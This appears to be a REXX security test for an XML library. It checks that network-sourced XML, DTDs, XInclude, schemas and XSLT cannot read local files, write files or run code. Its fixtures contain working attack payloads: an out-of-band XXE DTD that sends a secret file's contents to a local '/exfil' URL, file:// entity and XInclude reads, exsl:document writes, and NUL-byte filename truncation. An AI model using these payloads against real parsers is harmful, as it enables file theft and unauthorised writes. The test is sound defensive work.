/* What comes from the network stays in its place (tests/tools/netserve.py */
/* serves this test's folder): network content reads no local file (DTDs, */
/* entities, XInclude, schema includes, imports, document()), a network   */
/* stylesheet writes nothing, the program's own content still reads and   */
/* writes as before, and saving writes files only, under whole names.     */
call zq_load
nl = '0a'x
here = directory()
call value 'ZQ_RAN', '', 'ENVIRONMENT'
xsl = '<xsl:stylesheet version="1.0" xmlns:xsl="http://www.w3.org/1999/XSL/Transform"'
exsl = 'xmlns:exsl="http://exslt.org/common" extension-element-prefixes="exsl"'
xs = '<xs:schema xmlns:xs="http://www.w3.org/2001/XMLSchema">'
xi = 'xmlns:xi="http://www.w3.org/2001/XInclude"'

/* The local secret, as a file network content might name. */
call write 'secret.txt', 'TOKEN-abc123'
call write 'secret.xml', '<s>TOKEN-abc123</s>'
secret = 'file://'here'/secret.txt'
call write 'local.xsd', xs'<xs:element name="order" type="xs:integer"/></xs:schema>'
call write 'evil.xsl', xsl 'xmlns:zx="urn://zarquil/xslt" extension-element-prefixes="zx">' ,
  '<zx:rexx>call value "ZQ_RAN", "ran", "ENVIRONMENT"</zx:rexx></xsl:stylesheet>'

parse value netserve() with hport sport . . . . pid .
call ok 'servers started', datatype(sport, 'W') & datatype(pid, 'W')
call value 'SSL_CERT_FILE', here'/certs/ca.pem', 'ENVIRONMENT'
call value 'CURL_CA_BUNDLE', '', 'ENVIRONMENT'
http = 'http://127.0.0.1:'hport
files = 'https://127.0.0.1:'sport'/files/'

/* What the server hands out. */
call write 'evil.dtd', '<!ENTITY % file SYSTEM "'secret'">' ,
  '<!ENTITY % eval "<!ENTITY &#x25; exfil SYSTEM ''http://127.0.0.1:'hport'/exfil?d=%file;''>">' ,
  '%eval; %exfil;'
call write 'exfil.xml', '<!DOCTYPE a SYSTEM "evil.dtd"><a/>'
call write 'ent.xml', '<!DOCTYPE a [<!ENTITY s SYSTEM "'secret'">]><a>&s;</a>'
call write 'decl.dtd', '<!ENTITY s SYSTEM "'secret'">'
call write 'part.txt', 'from the network'
call write 'net-ent.xml', '<!DOCTYPE a [<!ENTITY p SYSTEM "part.txt">]><a>&p;</a>'
call write 'xinc.xml', '<i' xi'><xi:include href="'secret'" parse="text"/></i>'
call write 'xinc-ok.xml', '<i' xi'><xi:include href="part.txt" parse="text"/></i>'
call write 'based.xml', '<i' xi 'xml:base="file://'here'/"><xi:include href="secret.txt" parse="text"/></i>'
call write 'netinc.xsd', xs'<xs:include schemaLocation="file://'here'/local.xsd"/></xs:schema>'
rng = 'xmlns="http://relaxng.org/ns/structure/1.0"'
call write 'local.rng', '<element name="order"' rng'><text/></element>'
call write 'netinc.rng', '<grammar' rng'><include href="file://'here'/local.rng"/></grammar>'
call write 'netent.dtd', '<!ENTITY % s SYSTEM "'secret'"> %s;'
call write 'importer.xsl', xsl'><xsl:import href="file://'here'/evil.xsl"/></xsl:stylesheet>'
call write 'includer.xsl', xsl'><xsl:include href="file://'here'/evil.xsl"/></xsl:stylesheet>'
call write 'reader.xsl', xsl'><xsl:template match="/"><xsl:value-of' ,
  'select="document(''file://'here'/secret.xml'')"/></xsl:template></xsl:stylesheet>'
call write 'writer.xsl', xsl exsl'><xsl:template match="/"><exsl:document href="file://'here'/written.xsl"' ,
  'method="text">code</exsl:document><done/></xsl:template></xsl:stylesheet>'
call write 'abswriter.xsl', xsl exsl'><xsl:template match="/"><exsl:document href="'here'/abs.txt"' ,
  'method="text">x</exsl:document><done/></xsl:template></xsl:stylesheet>'
call write 'relative.xsl', xsl'><xsl:output method="text"/><xsl:template match="/">' ,
  '<xsl:value-of select="document(''net-ent.xml'')/a"/></xsl:template></xsl:stylesheet>'

d = XMLPARSEXML(, '<x/>')
call XMLERROR

/* ---- DTDs and entities ------------------------------------------------- */
/* A network DTD whose parameter entities would read the secret into a URL */
/* it then asks for: the file is refused, and the secret never leaves.     */
/* (libxml2 then takes the document for broken.)                          */
call eq 'a network DTD reading a local file', XMLPARSEXML(files'exfil.xml', , 'DE'), '0'
call ok 'refused, naming both', pos('refused to load' secret 'for' files'evil.dtd', XMLERROR()) > 0
s = XMLPARSEXSLT(, xsl'><xsl:template match="/"><r/></xsl:template></xsl:stylesheet>')
call eq 'as a transformation''s source', XMLAPPLYSTYLESHEET(s, files'exfil.xml', , 'u'), '0'
call ok 'refused too', pos('refused to load' secret, XMLERROR()) > 0
call XMLFREESTYLESHEET s
call ok 'the secret never reached a server', pos('TOKEN', readfile('requests.log')) = 0
/* label | document | parse letters */
rows = 'an external entity of a network document|'files'ent.xml|E' ,
  '~a network DTD''s entity in the program''s document|<!DOCTYPE a SYSTEM "'files'decl.dtd"><a>&s;</a>|DE'
do while rows \= ''
  parse var rows label '|' source '|' letters '~' rows
  source = strip(source)
  if left(source, 1) == '<' then doc = XMLPARSEXML(, source, letters)
  else doc = XMLPARSEXML(source, , letters)
  call ok label': not read', doc \== '0' & pos('TOKEN', XMLSAVEDOC(, doc)) = 0
  call ok label': refused', pos('refused to load' secret, XMLERROR()) > 0
  call XMLFREEDOC doc
end
r = XMLOPENREADER(files'ent.xml', 'E')
seen = ''
do while XMLREADNODE(r, 'n.') == 1
  if n.TYPE == 'TEXT_NODE' then seen = seen || n.CONTENT
end
call XMLCLOSEREADER r
call ok 'nor through the reader', pos('TOKEN', seen) = 0 & pos('refused to load' secret, XMLERROR()) > 0
/* The program's own content and the network's own still read. */
doc = XMLPARSEXML(, '<!DOCTYPE a [<!ENTITY s SYSTEM "secret.txt">]><a>&s;</a>', 'E')
call eq 'a local document reads local entities', body(doc), '<!DOCTYPE a [' ,
  || nl'<!ENTITY s SYSTEM "secret.txt">'nl']>'nl'<a>TOKEN-abc123</a>'
call XMLFREEDOC doc
doc = XMLPARSEXML(files'net-ent.xml', , 'E')
call eq 'network content reads network content', XMLNODECONTENT(doc), 'from the network'
call XMLFREEDOC doc
call eq 'nothing refused meanwhile', XMLERROR(), ''

/* ---- XInclude and schemas ---------------------------------------------- */
/* label | document text, or a URL */
rows = 'a network document''s include|'files'xinc.xml' ,
  '~the include of a network document the program''s includes|<r' xi'><xi:include href="'files'xinc.xml"/></r>' ,
  '~a network base naming a local folder|<r' xi'><xi:include href="'files'based.xml"/></r>'
do while rows \= ''
  parse var rows label '|' source '~' rows
  source = strip(source)
  if left(source, 1) == '<' then doc = XMLPARSEXML(, source, 'X')
  else doc = XMLPARSEXML(source, , 'X')
  /* A nested include that fails is left in place; an outer one fails the parse. */
  if doc \== '0' then call ok label': not read', pos('TOKEN', XMLSAVEDOC(, doc)) = 0
  message = XMLERROR()
  call ok label': refused' message, pos('refused to load file://'here'/secret.txt', message) > 0
  if doc \== '0' then call XMLFREEDOC doc
end
doc = XMLPARSEXML(, '<r' xi'><xi:include href="'files'xinc-ok.xml"/></r>', 'X')
call eq 'a network include of network text', XMLNODECONTENT(doc), 'from the network'
call XMLFREEDOC doc
call eq 'a network schema including a local one', XMLPARSESCHEMA(files'netinc.xsd'), '0'
call ok 'refused', pos('refused to load file://'here'/local.xsd for' files'netinc.xsd', XMLERROR()) > 0
call eq 'a network RELAX NG grammar including a local one', XMLPARSERELAXNG(files'netinc.rng'), '0'
call ok 'refused', pos('refused to load file://'here'/local.rng for' files'netinc.rng', XMLERROR()) > 0
g = XMLPARSEDTD(files'netent.dtd')
call ok 'a network DTD reading a local file: the file is refused', pos('refused to load file://'here'/secret.txt', XMLERROR()) > 0
if g \== '0' then call XMLFREESCHEMA g
g = XMLPARSERELAXNG('local.rng')
o = XMLPARSEXML(, '<order>1</order>')
call eq 'a grammar of the program''s own', XMLVALIDATEDOC(g, o), 'OK'
call XMLFREESCHEMA g
call XMLFREEDOC o
call eq 'the same through a schema of the program''s', ,
  XMLPARSESCHEMA(, xs'<xs:include schemaLocation="'files'netinc.xsd"/></xs:schema>'), '0'
message = XMLERROR()
call ok 'refused' message, pos('refused to load file://'here'/local.xsd', message) > 0

/* ---- stylesheets ------------------------------------------------------- */
/* Step two of running downloaded code: a network stylesheet that imports */
/* or includes a local file (one a first step might have written).        */
do i = 1 to 2
  name = word('importer.xsl includer.xsl', i)
  call eq name 'from the network', XMLPARSEXSLT(files || name), '0'
  call ok name': refused, naming both', pos('refused to load file://'here'/evil.xsl for' files || name, XMLERROR()) > 0
end
call eq 'its code did not run', value('ZQ_RAN', , 'ENVIRONMENT'), ''
/* label | stylesheet | what XMLERROR says */
rows = 'step one, a write through exsl:document|writer.xsl|File write for 'here'/written.xsl refused' ,
  '~a write to an absolute path|abswriter.xsl|File write for 'here'/abs.txt refused' ,
  '~document() of a local file|reader.xsl|read rights for file://'here'/secret.xml denied'
do while rows \= ''
  parse var rows label '|' name '|' says '~' rows
  call eq label, XMLAPPLYSTYLESHEET(files || name, d, 'u'), '0'
  message = XMLERROR()
  call ok label': libxslt''s message' message, pos(strip(says), message) > 0
end
call ok 'nothing written', stream('written.xsl', 'c', 'query exists') == '' & stream('abs.txt', 'c', 'query exists') == ''
s = XMLPARSEXSLT(files'relative.xsl')
out = XMLAPPLYSTYLESHEET(s, d)
call eq 'a network stylesheet''s document() of a network URL', XMLSAVEDOC(, out, s), 'from the network'
call XMLFREEDOC out
call XMLFREESTYLESHEET s
/* The program's own stylesheet writes and makes the folders it needs. */
s = XMLPARSEXSLT(, xsl exsl'><xsl:template match="/"><exsl:document href="new/dir/a.txt" method="text">' ,
  || 'written</exsl:document><done/></xsl:template></xsl:stylesheet>')
out = XMLAPPLYSTYLESHEET(s, d)
call ok 'the program''s stylesheet writes into new folders', out \== '0' & readfile('new/dir/a.txt') == 'written'
call XMLFREEDOC out
/* Compiled as network content, the same text or file writes nothing, */
writer = xsl exsl'><xsl:template match="/"><exsl:document href="other.txt" method="text">' ,
  || 'written</exsl:document><done/></xsl:template></xsl:stylesheet>'
call write 'own.xsl', writer
do i = 1 to 2
  if i = 1 then net = XMLPARSEXSLT(, writer, 'network')
  else net = XMLPARSEXSLT('own.xsl', , 'network')
  call eq word('text file', i) 'compiled as network content writes nothing', XMLAPPLYSTYLESHEET(net, d), '0'
  call ok 'says so', pos('File write for other.txt refused', XMLERROR()) > 0 & stream('other.txt', 'c', 'query exists') == ''
  call XMLFREESTYLESHEET net
end
call XMLFREESTYLESHEET s
/* runs no REXX code and imports no local file. */
z = 'xmlns:zx="urn://zarquil/xslt" extension-element-prefixes="zx"'
call eq 'nor runs REXX code', XMLPARSEXSLT(, xsl z'><zx:rexx>call value "ZQ_RAN", "ran", "ENVIRONMENT"</zx:rexx>' ,
  || '</xsl:stylesheet>', 'N'), '0'
message = XMLERROR()
call ok 'says so once', pos('does not run', message) > 0 & pos('does not run', message, pos('does not run', message) + 1) = 0
call eq 'nor imports a local file', XMLPARSEXSLT(, xsl'><xsl:import href="evil.xsl"/></xsl:stylesheet>', 'n'), '0'
call ok 'refused', pos('refused to load evil.xsl for text', XMLERROR()) > 0
call eq 'no code ran', value('ZQ_RAN', , 'ENVIRONMENT'), ''

/* ---- the reader's N --------------------------------------------------- */
call eq 'XMLOPENREADER with N', XMLOPENREADER(files'net-ent.xml?reader', 'N'), '0'
call ok 'says so', pos('network', XMLERROR()) > 0
call ok 'and asked no server', pos('net-ent.xml?reader', readfile('requests.log')) = 0

/* ---- saving: files only, whole names ----------------------------------- */
style = XMLPARSEXSLT(, xsl'><xsl:template match="/"><r/></xsl:template></xsl:stylesheet>')
res = XMLAPPLYSTYLESHEET(style, d)
schema = XMLPARSESCHEMA('local.xsd')
do i = 1 to 3
  url = word(http'/put.xml https://127.0.0.1:'sport'/put.xml ftp://127.0.0.1:'hport'/put.xml', i)
  call raises 'XMLSAVEDOC to' url, 'XMLSAVEDOC(url, d)'
  call raises 'XMLSAVEDOC of a result to' url, 'XMLSAVEDOC(url, res, style)'
  call raises 'XMLDUMPSCHEMA to' url, 'XMLDUMPSCHEMA(url, schema)'
end
call ok 'each says why', pos('XMLSAVEDOC: argument 1 is a URL', XMLERROR()) > 0
call ok 'nothing was uploaded', pos('PUT', readfile('requests.log')) = 0
call eq 'a file: URL is a file', XMLSAVEDOC('file://'here'/saved.xml', d) > 0, 1
cut = 'victim.xml' || '00'x || '.txt'
cutUrl = http'/x' || '00'x || '.xml'
call raisesall 'XMLSAVEDOC(cut, d)|XMLSAVEDOC(cut, res, style)|XMLDUMPSCHEMA(cut, schema)|XMLPARSEXML(cut)' ,
  || '|XMLPARSEHTML(cut)|XMLPARSEXSLT(cut)|XMLPARSESCHEMA(cut)|XMLOPENREADER(cut)|XMLGET(cutUrl)' ,
  || '|XMLPOST(cutUrl)|XMLAPPLYSTYLESHEET(cut, d, "u")|XMLVALIDATEDOC(cut, d, "u")' ,
  || '|XMLPARSERELAXNG(cut)|XMLPARSEDTD(cut)|XMLPARSESCHEMATRON(cut)'
call ok 'no name cut short', stream('victim.xml', 'c', 'query exists') == ''
call ok 'they say why', pos('argument 1 holds a NUL byte', XMLERROR()) > 0
/* A write that fails names the file and libxml2's reason, once. */
call eq 'a folder that does not exist', XMLSAVEDOC('no/such.xml', d), -1
call eq 'its message', XMLERROR(), 'XMLSAVEDOC: cannot write no/such.xml: No such file or directory'nl
call eq 'a result''s', XMLSAVEDOC('no/such.xml', res, style), -1
call eq 'its message too', XMLERROR(), 'XMLSAVEDOC: cannot write no/such.xml: No such file or directory'nl
call XMLFREEDOC res, d
call XMLFREESTYLESHEET style
call XMLFREESCHEMA schema

call XMLGET http'/stop'
exit report()

write: procedure
  call charout arg(1), arg(2), 1
  call stream arg(1), 'c', 'close'
  return
